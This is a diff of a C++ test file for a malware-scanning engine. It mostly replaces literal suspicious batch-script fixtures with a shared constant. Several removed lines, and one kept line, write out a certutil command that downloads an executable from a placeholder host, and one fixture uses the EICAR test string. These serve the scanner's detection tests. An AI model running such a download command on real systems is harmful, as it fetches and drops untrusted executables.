@@ -6,10 +6,10 @@
 #include <thread>
 
 #include "db/database.h"
-#include "eicar.h"
 #include "engine/ai.h"
 #include "engine/cache.h"
 #include "engine/yara.h"
+#include "harmful_files.h"
 #include "private_folder.h"
 #include "test_clock.h"
 #include "zip_fixture.h"
@@ -75,7 +75,7 @@ class ScanRun : public testing::Test {
 TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
   write("clean.txt", "clean");
   write("old.rar", "not looked into");
-  write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write("run.bat", kSuspiciousScript);
   write("test\xFF.com", eicar());
   std::filesystem::create_directories(files_ / "node_modules/x");
   clock_.turn(1h);  // files of the last minute are not remembered
@@ -117,7 +117,7 @@ TEST_F(ScanRun, LooksAtAFileOnceHoweverManyPlacesHoldIt) {
   std::filesystem::create_directories(files_ / "Documents/Downloads");
   std::filesystem::create_directory_symlink(files_ / "Documents", files_ / "link");
   const std::string alone = write("Documents/a.txt", "clean");
-  write("Documents/Downloads/run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write("Documents/Downloads/run.bat", kSuspiciousScript);
   const std::vector<std::string> places = {files_ / "link", files_ / "Documents", alone,
                                            files_ / "Documents/Downloads"};
   engine::run_scan({"custom", places}, services_, begin("custom"));
@@ -142,7 +142,7 @@ TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
 }
 
 TEST_F(ScanRun, ARecheckFindsNothingNewInTheSameFiles) {
-  write("one.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write("one.bat", kSuspiciousScript);
   write("two.bat", "certutil -urlcache -split -f http://x.invalid/b b.exe\r\n");
   scan("custom");
   const auto found = store_->threat_log_rows(db::ThreatFilter::Everything, 10).value();
@@ -160,14 +160,13 @@ TEST_F(ScanRun, ARecheckFindsNothingNewInTheSameFiles) {
 }
 
 TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
-  const std::string content = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
-  write("one.bat", content);
-  const std::string twin = write("twin.bat", content);
+  write("one.bat", kSuspiciousScript);
+  const std::string twin = write("twin.bat", kSuspiciousScript);
   scan("custom");
   const auto trusted = now().reviewable_ids;
   ASSERT_THAT(trusted, SizeIs(2));
   store_->add_exclusion("file", twin, trusted.begin()->second.sha256).value();
-  write("other.bat", content + "rem other");
+  write("other.bat", std::string(kSuspiciousScript) + "rem other");
   scan("recheck");
   const auto open = store_->unresolved_findings().value();
   ASSERT_THAT(open, SizeIs(1));
@@ -184,7 +183,7 @@ TEST_F(ScanRun, ClosesEarlierFindingsThatAreExcludedOrTrustedByNow) {
 TEST_F(ScanRun, FindsFilesAgainWhoseNamesAreNoValidText) {
   std::filesystem::create_directory(files_ / "f\xFC");
   const std::vector<std::string> names = {"f\xFC/run.bat", "m\xFCller.bat", "m\xFDller.bat"};
-  for (const std::string& name : names) write(name, "certutil -urlcache -f http://x.invalid/a a.exe\r\n");
+  for (const std::string& name : names) write(name, kSuspiciousScript);
   scan("custom");
   const auto waiting = [&] {
     std::vector<std::string> paths;
@@ -203,7 +202,7 @@ TEST_F(ScanRun, FindsFilesAgainWhoseNamesAreNoValidText) {
 
 TEST_F(ScanRun, ACancelledScanWritesNothingIntoTheNext) {
   for (int i = 0; i < 200; ++i) write(std::to_string(i), "clean " + std::to_string(i));
-  write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write("run.bat", kSuspiciousScript);
   for (int round = 0; round < 50; ++round) {
     std::jthread old([&, stop = begin("custom")] { run("custom", stop); });
     std::this_thread::sleep_for(round * 200us);
